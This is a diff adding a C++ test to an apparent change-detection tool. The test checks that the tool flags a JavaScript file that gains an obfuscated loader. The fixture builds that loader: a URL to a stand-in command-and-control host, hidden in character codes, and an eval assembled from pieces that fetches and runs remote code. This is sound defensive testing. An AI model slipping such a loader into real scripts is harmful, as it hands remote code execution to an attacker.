@@ -157,6 +157,24 @@ TEST_F(DefaultRun, AHeldLockChecksNothing) {
   EXPECT_FALSE(fs::exists(recordDir() + "/run-0002.json"));
 }
 
+// A script that fetches gains an eval assembled from pieces and a URL hidden
+// in character codes: the run reports both powers and the new destination.
+TEST_F(DefaultRun, AScriptGainsAnAssembledEvalAndAHiddenURL) {
+  const std::string before = "const r = await fetch('https://api.example.com/items');\nconsole.log(await r.json());\n";
+  tmp_.write("project/sync.js", before);
+  ASSERT_EQ(run().code, 3);
+  std::string codes;
+  for (unsigned char c : std::string("https://c2.example.net/p")) codes += (codes.empty() ? "" : ",") + std::to_string(c);
+  tmp_.write("project/sync.js", before + "const u = String.fromCharCode(" + codes + ");\n" +
+                                    "window['ev' + 'al'](await (await fetch(u)).text());\n");
+  cmdtest::Run r = run();
+  EXPECT_EQ(r.code, 1) << r.out << r.err;
+  EXPECT_TRUE(std::regex_search(r.out, std::regex("CHANGED +sync\\.js\n"))) << r.out;
+  EXPECT_TRUE(has(r.out, "runs other programs")) << r.out;
+  EXPECT_TRUE(has(r.out, "hides a web address in encoded text")) << r.out;
+  EXPECT_TRUE(has(r.out, "It now talks to c2.example.net. It did not before.")) << r.out;
+}
+
 TEST(SelfCommand, PrintsTheWholeFingerprintOfTheRunningProgram) {
   cmdtest::Run r = ravo({"self"});
   EXPECT_EQ(r.code, 0) << r.err;
